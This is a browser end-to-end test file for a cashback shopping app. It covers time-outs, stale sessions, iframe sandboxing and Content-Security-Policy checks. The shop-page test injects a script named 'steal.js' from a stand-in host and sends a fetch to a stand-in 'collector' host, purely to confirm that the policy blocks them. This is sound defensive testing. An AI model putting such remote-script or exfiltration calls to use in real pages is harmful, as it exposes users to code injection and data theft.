// What the member must never be left with: a request that waits for ever, a dead session, a
// success shown as a failure, a shop page that takes over the app, a tour stopped by its video.
import { expectAccessible } from './axe';
import {
  APP_URL,
  attributeIs,
  closeBrowser,
  openLogin,
  openPage,
  openTour,
  origin,
  quietRequests,
  REQUEST_TIMEOUT_MS,
  requestsTo,
  screenshot,
  seenRequests,
  slideShown,
  STAND_IN,
  standIn,
  storedUser,
  takeFaults,
  TOUR_TITLES,
  until,
} from './harness';

afterAll(closeBrowser);
beforeEach(() => standIn.reset());

describe('requests end', () => {
  // With the 8000 ms that the global setup builds in, the message has 23 seconds to appear and the
  // whole test 38.
  it(
    'a log-in that gets no answer fails after the time-out, says so, and the button works again',
    async () => {
      const { page, context } = await openPage();
      await openLogin(page);
      // Never answered: held until the next test's reset.
      await standIn.override('/api/mobile_login', { hold: true }, { times: 1 });
      const login = page.getByRole('button', { name: 'Entra' });
      await login.click();
      await attributeIs(login, 'aria-disabled', 'true');
      await page.getByText('El servicio no ha respondido a tiempo. Vuelve a intentarlo.').waitFor({ timeout: REQUEST_TIMEOUT_MS + 15_000 });
      // Accepts both a missing attribute and "false", as either leaves the button usable.
      expect(await login.getAttribute('aria-disabled')).not.toBe('true');
      await until(async () => (await requestsTo('/api/mobile_login'))[0]?.abandoned === true);
      await screenshot(page, 'lifecycle-login-timed-out');

      await login.click();
      await page.getByRole('tab', { name: /^Buscar/ }).waitFor();
      await context.close();
    },
    REQUEST_TIMEOUT_MS + 30_000,
  );

  it('a screen that is left ends its request', async () => {
    const signoutCode = await standIn.session('es');
    const { page, context } = await openPage({ user: { url: origin('es'), signout_code: signoutCode, country_code: 'es_ES' } });
    await page.getByRole('tab', { name: /^Buscar/ }).waitFor();
    // Set before the tab is pressed, so that the request the tab sends is the one kept waiting.
    await standIn.override('/api/mobile_balance', { hold: true }, { times: 1 });
    await page.getByRole('tab', { name: /^Saldo/ }).click();
    // Leaving before the request has gone out would prove nothing, and `[0]` below would be
    // undefined and throw.
    await seenRequests('/api/mobile_balance');
    await page.getByRole('tab', { name: /^Ayuda/ }).click();
    // `undefined` keeps the default patience of 15 seconds, so that the last argument can name
    // what never came.
    await until(async () => (await requestsTo('/api/mobile_balance'))[0].abandoned, undefined, 'the balance request ended');
    await context.close();
  });
});

describe('a dead session', () => {
  it('stored from an earlier run ends at start: the country choice, once, with the country kept', async () => {
    const { page, context } = await openPage({
      locale: 'it-IT',
      user: { url: origin('it'), signout_code: 'cancelled-elsewhere', country_code: 'it_IT' },
    });
    await page.getByRole('button', { name: 'Conferma' }).waitFor();
    expect(await storedUser(page)).toEqual({ url: '', signout_code: '', country_code: 'it_IT' });
    // Returns once a stretch of 60 frames brings no new request, so a retry still on its way would
    // be counted below.
    const sent = await quietRequests(page);
    // One request is enough to learn that the session is dead; a second would mean that the app
    // kept trying with it.
    expect(sent.filter((request) => request.path === '/api/mobile_widget_list')).toHaveLength(1);
    await screenshot(page, 'lifecycle-dead-session');
    await expectAccessible(page);

    // The next start asks for the country again, and nothing is sent for the dead session.
    await page.reload();
    // The script that stored the dead session runs again on reload, but the `seeded` mark in
    // `sessionStorage` outlives the reload and stops it from writing. Without that mark the
    // session would be back, and this would be the first start over again.
    await page.getByRole('button', { name: 'Conferma' }).waitFor();
    expect(await quietRequests(page)).toHaveLength(sent.length);
    await context.close();
  });
});

describe('a success is a success', () => {
  // Both answers are successes without a body, so the app has to go by the status and not by
  // something it reads from the answer.
  it.each([
    ['an empty 200', { status: 200 }],
    ['a 204', { status: 204 }],
  ])('password recovery answered with %s says the mail was sent', async (_case, response) => {
    const { page, context } = await openPage();
    await openLogin(page);
    await page.getByRole('link', { name: 'Olvidé mi contraseña' }).click();
    await standIn.override('/api/mobile_forgot_password', response);
    await page.getByRole('button', { name: 'Recuperar mi contraseña' }).click();
    await page.getByText('Se ha enviado una nueva contraseña a tu email.').waitFor();
    // Looked for after the success text has come, when the answer has been dealt with; earlier,
    // its absence would say nothing.
    expect(await page.getByText('Usuario no válido').count()).toBe(0);
    await context.close();
  });
});

describe('the shop page in the browser', () => {
  it('runs its scripts in a sandbox that cannot navigate the app, under a policy that refuses foreign code', async () => {
    const signoutCode = await standIn.session('es');
    const { page, context } = await openPage({ user: { url: origin('es'), signout_code: signoutCode, country_code: 'es_ES' } });
    await page.getByRole('tab', { name: /^Buscar/ }).waitFor();

    // A shop page that tries to take the app's page over.
    await standIn.override('/shop/101', {
      status: 200,
      contentType: 'text/html; charset=utf-8',
      text: `<!doctype html><html lang="es"><body><p id="state">sin scripts</p><script>
        document.getElementById('state').textContent = 'scripts activos';
        try { top.location.href = 'https://example.invalid/'; } catch (error) { document.body.append('navegación bloqueada'); }
      </script></body></html>`,
    });
    await page.getByRole('button', { name: /^Lino & Lana/ }).click();
    // The banner shows for 3 seconds once the page has loaded: watched for from before.
    const bannerShown = page.getByText('Cashback Activado').waitFor();
    await page.getByRole('button', { name: 'Visitar' }).click();
    const frame = page.locator('iframe[title="Tienda"]');
    await frame.waitFor();
    // Sorted because the order of the tokens has no meaning. The list is compared whole, so an
    // added `allow-top-navigation`, which would let the shop page move the app's, fails here.
    expect((await frame.getAttribute('sandbox'))?.split(' ').sort()).toEqual([
      'allow-forms',
      'allow-popups',
      'allow-same-origin',
      'allow-scripts',
    ]);
    // The text starts as "sin scripts" and the shop's script changes it, so the attempt to
    // navigate did run and was not merely switched off with all scripts.
    await page.frameLocator('iframe[title="Tienda"]').getByText('scripts activos').waitFor();
    await bannerShown;
    // The app's own address for the shop: the shop page did not move the app's page.
    expect(page.url()).toBe(`${APP_URL}shop/101`);
    await screenshot(page, 'lifecycle-shop-sandboxed');

    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toContain(`connect-src 'self' ${STAND_IN}`);
    // A script or a request to anywhere the build does not name is refused.
    await page.evaluate(() => {
      // The script's refusal is reported as an event, while the refused `fetch` rejects; that is
      // caught, or `evaluate` itself would fail.
      const script = document.createElement('script');
      script.src = 'https://scripts.example.invalid/steal.js';
      document.head.append(script);
      return fetch('https://collector.example.invalid/').catch(() => undefined);
    });
    const refused: string[] = [];
    // Each read empties the list of faults, so they are gathered over the polls: one refusal in
    // the first and one in the next make the two waited for.
    await until(async () => {
      refused.push(...takeFaults());
      return refused.length >= 2;
    });
    // The two refusals can arrive in either order; sorted, `connect-src` comes before
    // `script-src-elem`.
    expect(refused.sort()).toEqual([
      expect.stringMatching(/^Content-Security-Policy: connect-src blocked https:\/\/collector\.example\.invalid\//),
      expect.stringMatching(/^Content-Security-Policy: script-src-elem blocked https:\/\/scripts\.example\.invalid\/steal\.js/),
    ]);
    await context.close();
  });
});

describe('a shop address the page may not frame', () => {
  it.each([
    ['light', 390],
    ['dark', 1280],
  ] as const)('(plain http) says the page did not open, and never that the cash-back is on (%s, %i px)', async (colorScheme, width) => {
    const signoutCode = await standIn.session('es');
    const user = { url: origin('es'), signout_code: signoutCode, country_code: 'es_ES' };
    const { page, context } = await openPage({ user, colorScheme, width });
    await page.getByRole('tab', { name: /^Buscar/ }).waitFor();
    // The app gets the shop's address from this answer, so the override puts a plain http address
    // in the frame without touching the shop list.
    await standIn.override('/api/mobile_go_widget', { status: 200, json: { url: 'http://shop.example.invalid/101?member=lucia' } });
    await page.getByRole('button', { name: /^Lino & Lana/ }).click();
    await page.getByRole('button', { name: 'Visitar' }).click();

    await page.getByText('No se ha podido abrir la página. Vuelve a intentarlo.').waitFor();
    await page.getByRole('button', { name: 'Reintentar' }).waitFor();
    // Checked once the failure text stands, when the attempt to open the page has ended.
    expect(await page.getByText('Cashback Activado').count()).toBe(0);
    await screenshot(page, `lifecycle-shop-refused-${colorScheme}-${width}`);
    // The refusal the policy made, and nothing else.
    expect(takeFaults()).toEqual([expect.stringMatching(/^Content-Security-Policy: frame-src blocked http:\/\/shop\.example\.invalid/)]);
    await context.close();
  });
});

describe('the tour in the browser', () => {
  it("goes on with the slides' pictures when its videos cannot play, and nothing escapes", async () => {
    // Three ways for a video to fail: a page in its place, a video type with unreadable content,
    // and a 404. They are set before the tour opens, so that no playable video is fetched first.
    await standIn.override('/uploads/funnel_video_1.mp4', {
      status: 200,
      contentType: 'text/html',
      text: '<html><body>Not a video</body></html>',
    });
    await standIn.override('/uploads/funnel_video_2.mp4', { status: 200, contentType: 'video/mp4', text: 'garbage, not H.264' });
    await standIn.override('/uploads/funnel_video_3.mp4', { status: 404, contentType: 'text/html', text: '<h1>Not found</h1>' });
    const { page, context } = await openTour('tour@tindaro.test');
    await page.getByRole('button', { name: 'Comenzar Tour' }).click();

    // `step` counts from 0 and the picture files from 1: step 0 looks for `funnel_slide_1.png` and
    // presses "Siguiente", step 2 looks for `funnel_slide_3.png` and presses the last label.
    for (const [step, label] of ['Siguiente', 'Siguiente', 'Aquí tienes tus 3€'].entries()) {
      const picture = page.locator(`img[src="${origin('es')}/uploads/funnel_slide_${step + 1}.png"]`);
      // Asks that the picture be in the document, not that it be visible, and takes the first,
      // since the same picture may be there more than once.
      await picture.first().waitFor({ state: 'attached' });
      // Pressing while the slide still moves could act on the wrong one, so each turn waits until
      // it rests.
      await slideShown(page, TOUR_TITLES, step);
      await screenshot(page, `lifecycle-tour-no-video-${step + 1}`);
      await page.getByRole('button', { name: label, exact: true }).click();
    }
    await page.getByRole('button', { name: 'Empezar ahora' }).click();
    // Reaching the tabs shows that the tour was finished; that no error went uncaught is checked
    // by the harness after the test.
    await page.getByRole('tab', { name: /^Buscar/ }).waitFor();
    await context.close();
  });
});
